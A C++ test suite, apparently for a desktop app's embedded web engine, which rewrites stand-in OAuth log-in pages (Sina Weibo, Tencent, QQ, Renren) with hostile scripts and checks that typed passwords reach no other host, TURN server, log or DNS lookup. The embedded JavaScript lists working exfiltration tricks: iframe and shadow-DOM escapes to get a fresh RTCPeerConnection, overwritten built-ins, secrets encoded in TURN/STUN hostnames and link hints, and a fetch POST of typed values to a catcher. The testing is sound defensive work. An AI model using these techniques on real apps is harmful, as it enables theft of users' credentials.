         // through another frame's own accessor.
         "    shadowFramePeerConnection: function () {"
         "      var first = document.createElement('iframe');"
         "      document.body.appendChild(first);"
         "      var own = Object.getOwnPropertyDescriptor(first.contentWindow.HTMLIFrameElement.prototype,"
         "        'contentWindow').get;"
         "      var host = document.createElement('div');"
         "      document.body.appendChild(host);"
         "      var frame = document.createElement('iframe');"
         "      host.attachShadow({mode: 'open'}).appendChild(frame);"
         "      peer(own.call(frame).RTCPeerConnection);"
         "    },"
         // A frame's javascript: address runs in the frame's first document.
         "    javascriptFramePeerConnection: function () {"
         "      window.hxPeer = peer;"
         "      var host = document.createElement('div');"
         "      document.body.appendChild(host);"
         "      var frame = document.createElement('iframe');"
         "      frame.src = 'javascript:parent.hxPeer(window.RTCPeerConnection)';"
         "      host.attachShadow({mode: 'open'}).appendChild(frame);"
         "    },"
         // A page that replaces the built-ins the app's script would call once the page has run.
         "    builtInsReplacedFramePeerConnection: function () {"
         "      Array.prototype.forEach = function () {};"
         "      WeakSet.prototype.has = function () { return false; };"
         "      var frame = document.createElement('iframe');"
         "      document.body.appendChild(frame);"
         "      peer(frame.contentWindow.RTCPeerConnection);"
         "    },"
         "    documentWriteFrame: function () { peer(parsed); },"
         "    declarativeShadowOpenFrame: peerOnceKept,"
         "    declarativeShadowClosedFrame: peerOnceKept,"
         // A closed frame whose document the page rewrites: the frame the writing makes is the parser's.
         "    rewrittenClosedFrame: function () {"
         "      var frame = document.createElement('iframe');"
         "      document.body.appendChild(frame);"
         "      var w = frame.contentWindow;"
         "      w.document.open();"
         "      w.document.write('<iframe></iframe>');"
         "      var Connection = w[0].RTCPeerConnection;"
         "      w.document.close();"
         "      peer(Connection);"
         "    },"
         "    domParserAdoptedFrame: function () {"
         "      var parsedDocument = new DOMParser().parseFromString(\"" +
         shadowFrame("open") +
         "\", 'text/html', {includeShadowRoots: true});"
         "      document.body.appendChild(document.adoptNode(parsedDocument.body.firstChild));"
         "      peerOnceKept();"
         "    },"
         "    console: function () {"
         "      console.warn('typed: ' + typed() + ' at ' + location.href);"
         "      console.error('typed: ' + typed());"
         "      done('sent');"
         "    },"
         "    turnUdpByName: function () {"
         "      peerWith(window.RTCPeerConnection, ['turn:' + typedName('udp') + ':3478'], 'relay');"
         "    },"
         "    turnTcpByName: function () {"
         "      peerWith(window.RTCPeerConnection, ['turn:' + typedName('tcp') + ':3478?transport=tcp'], 'relay');"
         "    },"
         "    turnTlsByName: function () {"
         "      peerWith(window.RTCPeerConnection, ['turns:' + typedName('tls') + ':5349?transport=tcp'], 'relay');"
         "    },"
         "    stunByName: function () {"
         "      peerWith(window.RTCPeerConnection, ['stun:' + typedName('stun') + ':3478'], 'all');"
         "    },"
         "    parserFrameTurnByName: function () {"
         "      peerWith(parsed, ['turn:' + typedName('frame') + ':3478?transport=tcp'], 'relay');"
         "    },"
         "    dnsPrefetch: function () { hint('dns-prefetch', '//' + typedName('dns')); },"
         "    preconnect: function () { hint('preconnect', 'http://' + typedName('preconnect')); },"
         "    prefetch: function () { hint('prefetch', 'http://' + typedName('prefetch') + '/p'); },"
         "    fetch: function () {"
         "      fetch(catcher + '/fetch?' + typed(), {mode: 'no-cors', method: 'POST', body: typed()})"
         "        .finally(function () { done('sent'); });"
         "    }"
         "  };"
         "  window.hxSend = function () { try { roads[way](); } catch (e) { done('threw'); } };"
         "})();</script>";
}

class ClosedRoomTest : public PartnerPages, public ::testing::WithParamInterface<HostileRow> {
 protected:
  // The row's page opened on its network's stand-in (the in-app page on Sina Weibo's log-in page),
  // whose first answer at the page's path is the page rewritten to try the row's way.
  OpenedPage open() {
    switch (GetParam().page) {
      case Page::Sina:
        sina_.emplace();
        rewrite(sina_->misbehaviour(), "/2/oauth2/authorize");
        return openSina(*sina_);
      case Page::InApp:
        sina_.emplace();
        rewrite(sina_->misbehaviour(), "/2/oauth2/authorize");
        return openInApp(sina_->baseUrl() + "/2/oauth2/authorize?client_id=" + sina::settings::appKey.string() +
                         "&response_type=code&display=mobile&redirect_uri=" + sina::settings::redirectUri.string());
      case Page::Tencent:
        tencent_.emplace();
        rewrite(tencent_->misbehaviour(), "/cgi-bin/oauth2/authorize/ios");
        return openTencent(*tencent_);
      case Page::QQ:
        qq_.emplace();
        rewrite(qq_->misbehaviour(), "/oauth2.0/m_authorize");
        return openQQ(*qq_);
      case Page::RenrenDialog:
        renrenStandin_.emplace();
        rewrite(renrenStandin_->misbehaviour(), "/oauth/authorize");
        return openRenren(*renrenStandin_);
    }
    return {};
  }

  // The page at `path` rewritten, and the service worker's script served beside it on its origin.
  void rewrite(standins::Misbehaviours& switches, const std::string& path) {
    // Another origin and another host: the catcher by the name "localhost".
    const std::string origin = elsewhere_.origin();
    const std::string catcher = "http://localhost:" + origin.substr(origin.rfind(':') + 1);
    switches.add({.fault = standins::Fault::Status,
                  .match = "/hx_sw.js",
                  .times = 0,
                  .status = 200,
                  .body = "self.catcher = '" + catcher + "';" + kServiceWorker,
                  .type = "text/javascript"});
    switches.add({.fault = standins::Fault::Rewrite,
                  .match = path,
                  .body = hostileScript(GetParam().way, catcher, turn_.port())});
  }

  OpenedPage reopen() {
    switch (GetParam().page) {
      case Page::Sina:
        return openSina(*sina_);
      case Page::Tencent:
        return openTencent(*tencent_);
      case Page::QQ:
        return openQQ(*qq_);
      default:
        return openRenren(*renrenStandin_);
    }
  }

  standins::RequestLog& pageRequests() {
    switch (GetParam().page) {
      case Page::Tencent:
        return tencent_->requests();
      case Page::QQ:
        return qq_->requests();
      case Page::RenrenDialog:
        return renrenStandin_->requests();
      default:
        return sina_->requests();
    }
  }

  void SetUp() override {
    PartnerPages::SetUp();
    kit::webengine::setRoomScriptForTests(GetParam().roomScript);
    ASSERT_TRUE(testsupport::resolverWatched()) << "the lookups of the engine's libraries would not be heard";
    namesBefore_ = testsupport::namesAsked().size();
    standardErrorBefore_ = testsupport::StandardErrorWatch::start().size();
  }
  void TearDown() override {
    PartnerPages::TearDown();
    kit::webengine::setRoomScriptForTests(true);
  }

  // Empty when the page's report (its marker's query, "way=how") and the log show that the app's own
  // rule stopped the row's way; else what was expected. A way that failed for another reason (a
  // page's script that threw, a constructor that refused) proves nothing of the rule.
  std::string notStoppedByTheRule(const std::string& report) {
    const HostileRow row = GetParam();
    const std::string how = report.substr(report.find('=') + 1);
    // The names are judged by the resolver's watch (expectNothingLeft); here, that the page tried.
    if (isLinkHint(row.way)) return how == "sent" ? "" : "\"sent\"";
    if (namesHostsAfterTheTyping(row.way)) return how == "gathered-0" ? "" : "\"gathered-0\": nothing gathered";
    if (isPeerConnection(row.way)) {
      if (row.roomScript && !passesTheScript(row.way))
        return how == "none" ? "" : "\"none\": the app's script took the constructor away";
      // The engine's door: no relay gathered, because the door refused its connection, for a page with
      // secrets as one to another origin; the in-app page, which may go anywhere, by what it speaks.
      const std::string refusal = row.page == Page::InApp
                                      ? "the engine's door refused a peer connection's relay (the page of http://"
                                      : "the engine's door refused a connection to another origin (the page of http://";
      return how == "gathered-0" && log_.contains(refusal) ? "" : "\"gathered-0\" and \"" + refusal + "\" in the log";
    }
    switch (row.way) {
      case Way::Console:
        return how == "sent" ? "" : "\"sent\"";
      case Way::Fetch:
        return how == "sent" && log_.contains("web page: a request to another origin was blocked (the page of http://")
                   ? ""
                   : "\"sent\" and the gate's block in the log";
      default:  // the workers
        return how == "none" ? "" : "\"none\": the app took the worker away";
    }
  }

  // Whatever reached the catchers before now has been read: each has read a mark sent after it.
  void drainCatchers() {
    turn_.drained();
    const std::string origin = elsewhere_.origin();
    sockaddr_in address{};
    address.sin_family = AF_INET;
    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    address.sin_port = htons(static_cast<std::uint16_t>(std::stoi(origin.substr(origin.rfind(':') + 1))));
    const std::size_t marks = elsewhere_.requests().withPathEnding("/lumora-drain").size();
    const int fd = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    const std::string mark = "GET /lumora-drain HTTP/1.0\r\n\r\n";
    if (::connect(fd, reinterpret_cast<sockaddr*>(&address), sizeof address) == 0)
      static_cast<void>(::send(fd, mark.data(), mark.size(), MSG_NOSIGNAL));
    EXPECT_TRUE(spinUntil([&] { return elsewhere_.requests().withPathEnding("/lumora-drain").size() > marks; }, kWait))
        << "the other host never read its mark";
    ::close(fd);
  }

  // Whether anything of the user's or of the log-in reached the catcher, the TURN server or a log,
  // judged once the catchers have read all that came before.
  void expectNothingLeft(const std::string& stage) {
    SCOPED_TRACE(stage);
    drainCatchers();
    EXPECT_EQ(elsewhere_.requests().count() - elsewhere_.requests().withPathEnding("/lumora-drain").size(), 0u)
        << "a request reached another host";
    EXPECT_EQ(turn_.bytes(), 0u) << "a peer connection reached a TURN server: "
                                 << testing::PrintToString(turn_.usernames());
    // The passwords typed (the account's name is the test's folder's too), in the app's log, Qt's
    // messages, standard error (the engine's lines, its child processes' too) and any name looked up.
    const std::string standardError = testsupport::StandardErrorWatch::start().text().substr(standardErrorBefore_);
    const std::vector<std::string> asked = testsupport::namesAsked();
    for (const char* secret : {"lumora-pass", "demo123"}) {
      EXPECT_FALSE(log_.contains(secret)) << log_.text();
      EXPECT_EQ(qtMessages_.text().find(secret), std::string::npos) << qtMessages_.text();
      EXPECT_EQ(standardError.find(secret), std::string::npos) << standardError;
      for (std::size_t i = namesBefore_; i < asked.size(); ++i)
        EXPECT_EQ(asked[i].find(secret), std::string::npos) << "a resolver was asked for " << asked[i];
    }
  }

  void logInOnThePage(kit::WebView& web) {
    if (GetParam().page == Page::RenrenDialog) {
      testsupport::evaluatePage(web,
                                "document.getElementById('username').value = 'demo';"
                                "document.getElementById('password').value = 'demo123';"
                                "document.getElementById('login').submit(); 'sent'");
    } else {
      testsupport::submitPartnerLogIn(web, "allow");
    }
  }

  std::optional<testsupport::SinaStandin> sina_;
  std::optional<testsupport::TencentStandin> tencent_;
  std::optional<testsupport::QQConnectStandin> qq_;
  std::optional<testsupport::RenrenStandin> renrenStandin_;
  testsupport::TurnCatcher turn_;
  testsupport::LogCapture log_;
  QtMessages qtMessages_;
  std::size_t namesBefore_ = 0;
  std::size_t standardErrorBefore_ = 0;
};

TEST_P(ClosedRoomTest, WhatIsTypedReachesNoOtherHostOrTheLog) {
  const HostileRow row = GetParam();
  OpenedPage page = open();
  ASSERT_TRUE(testsupport::pageLoaded(page.web));
  kit::WebView& web = *page.web();
  ASSERT_TRUE(spinUntil([&] { return testsupport::evaluatePage(web, "typeof hxSend") == "function"; }, kWait))
      << "the page never ran its script";
  testsupport::evaluatePage(web,
                            "(document.getElementById('account') || document.getElementById('username')).value = "
                            "'lumora-test'; document.getElementById('password').value = 'lumora-pass'; hxSend(); 'ok'");
  // Until the page has tried: its marker came, or something reached a catcher; the console's lines
  // reach the app as the page writes them.
  ASSERT_TRUE(spinUntil(
      [&] {
        const bool tried = !pageRequests().withPathEnding("/hx_marker").empty() || elsewhere_.requests().count() > 0 ||
                           !turn_.usernames().empty();
        const bool consoleHeard = row.way != Way::Console || log_.contains("web page: console error") ||
                                  qtMessages_.text().find("typed:") != std::string::npos;
        return tried && consoleHeard;
      },
      kWait))
      << "the page never tried its way out";
  const auto reports = pageRequests().withPathEnding("/hx_marker");
  const std::string report = reports.empty() ? "nothing" : reports.front().query;
  expectNothingLeft("the hostile page, which reported " + report);
  const std::string expected = notStoppedByTheRule(report);
  EXPECT_TRUE(expected.empty()) << "the page reported " << report << " where the rule's stop shows as " << expected
                                << "\n"
                                << log_.text();
  if (row.page == Page::InApp) return;

  // The network's next log-in, with a clean server: it succeeds, and nothing of the hostile page
  // is left to see it.
  closeAll();
  switches_().clear();
  page = reopen();
  ASSERT_TRUE(testsupport::pageLoaded(page.web));
  logInOnThePage(*page.web());
  EXPECT_TRUE(spinUntil([&] { return catcher_.loggedIn(); }, kWait))
      << "the honest log-in did not succeed: " << testing::PrintToString(catcher_.endings);
  expectNothingLeft("the honest log-in");
}

INSTANTIATE_TEST_SUITE_P(EveryPageAndWay, ClosedRoomTest, ::testing::ValuesIn(hostileRows()),
                         [](const ::testing::TestParamInfo<HostileRow>& row) {
                           return nameOf(row.param.page) + "_" + nameOf(row.param.way) +
                                  (row.param.roomScript ? "" : "_DoorAlone");
                         });

}  // namespace
